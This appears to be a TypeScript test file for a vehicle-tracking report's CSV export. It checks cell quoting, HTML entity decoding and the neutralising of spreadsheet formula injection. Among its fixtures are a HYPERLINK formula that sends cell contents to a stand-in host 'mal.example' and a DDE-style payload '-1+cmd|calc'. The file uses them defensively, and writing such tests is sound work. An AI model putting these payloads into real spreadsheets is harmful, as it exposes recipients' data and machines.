/*
 * Sends backend entries through the report building, the row building and the CSV conversion, then
 * compares the finished lines as text. The conversion reads its cells out of the document's HTML
 * rows, so values are escaped on the way in and decoded on the way out. The remaining cases call
 * the cell quoting and the row reading directly.
 */
import { buildPositionsReport, buildStopsReport } from './report-building';
import { buildReportRows } from './report-document';
import { csvCell, reportCsv, tableCells } from './report-csv';

/**
 * The first character is the byte-order mark, and the piece after the last line end is empty, so
 * both are cut. A file without its closing line end would lose its last row here.
 */
const linesOf = (csv: string) => csv.slice(1).split('\r\n').slice(0, -1);

describe('report spreadsheet', () => {
  it('has the byte-order mark, the document headings and one line per table row', async () => {
    const { groups } = buildStopsReport([
      {
        tipo: 'Parada',
        data_inicio: '02/03/2026 08:00',
        data_termino: '02/03/2026 09:00',
        endereco_inicio: 'Almoço "Bom & Barato" <centro>',
        endereco_final: "D'Ávila; sala 2",
        tempo_total: '01:00',
        tempo_segundos: 3600,
        odometro_inicio: 1200.5,
        odometro_final: 1200.5,
        distancia: '0.00',
        velocidade_maxima: 0,
        latitude: '-16.68,-49.25',
        longitude: ',',
      },
    ]);
    const { html: rows } = await buildReportRows('displacementsAndStops', groups);
    const csv = reportCsv(rows, 'displacementsAndStops');
    expect(csv.startsWith('\uFEFF')).toBe(true);
    // The first address is quoted with its inner quotes doubled, the second because of its
    // semicolon; an apostrophe inside a text needs no quoting.
    expect(linesOf(csv)).toEqual([
      'Nº;Tipo;Data Início;Data Final;Endereço Inicial;Endereço Final;Tempo;Odôm. Inicial;Odôm. Final;Distância;Vel.Max',
      '1;Parada;02/03/2026 08:00;02/03/2026 09:00;"Almoço ""Bom & Barato"" <centro>";"D\'Ávila; sala 2";01:00;1200.5;1200.5;0.00;0',
    ]);
  });

  it('takes the positions headings and keeps negative coordinates as numbers', async () => {
    const { groups } = buildPositionsReport([
      {
        dh_comunicacao: '2026-03-02 08:00:00',
        dh_gps: '2026-03-02 07:59:58',
        eqpt_serial: 'SN-1',
        endereco_proximo: '=HYPERLINK("http://mal.example/?d="&A1;"clique")',
        velocidade: 42,
        odometro: 10,
        horimetro: 2.5,
        latitude: -16.68,
        longitude: '-49.25',
      },
    ]);
    const { html: rows } = await buildReportRows('positions', groups);
    const [heading, row] = linesOf(reportCsv(rows, 'positions'));
    expect(heading).toBe(
      'Nº;Equipamento;Data GPS;Localização;Velocidade;Odômetro;Horímetro;Latitude;Longitude',
    );
    // The latitude arrives as a number and the longitude as text, yet both stay bare because the
    // number check runs on the cell's text.
    expect(row).toBe(
      '1;SN-1;2026-03-02 07:59:58;"\'=HYPERLINK(""http://mal.example/?d=""&A1;""clique"")";42;10;2.5;-16.68;-49.25',
    );
  });

  it('an empty report is the heading alone', () => {
    expect(linesOf(reportCsv('', 'positions'))).toHaveLength(1);
  });
});

describe('spreadsheet cell', () => {
  // The plus sign case is marked as text because a plain number may begin with a minus but not
  // with a plus. A comma passes unquoted, since the separator is a semicolon.
  it.each<[string, string, string]>([
    ['a formula', '=1+1', `"'=1+1"`],
    ['a plus sign', '+55 62 3333', `"'+55 62 3333"`],
    ['a minus that is no number', '-1+cmd|calc', `"'-1+cmd|calc"`],
    ['an at sign', '@SUM(A1)', `"'@SUM(A1)"`],
    ['a leading tab', '\t=1', `"'\t=1"`],
    ['a negative number', '-16.686', '-16.686'],
    ['a separator', 'a;b', '"a;b"'],
    ['a line break', 'a\nb', '"a\nb"'],
    ['plain text', 'Rua 7, 100', 'Rua 7, 100'],
    ['nothing', '', ''],
  ])('%s', (_name, text, cell) => {
    expect(csvCell(text)).toBe(cell);
  });

  it('reads the character references of the rows back', () => {
    // References are replaced in one pass, so "&amp;lt;" gives "&lt;" and is not decoded again to
    // "<".
    expect(
      tableCells('<tr><th>&amp;lt;</th><th>&lt;b&gt; &quot;x&quot; &#39;y&#39;</th></tr>'),
    ).toEqual([['&lt;', '<b> "x" \'y\'']]);
  });
});
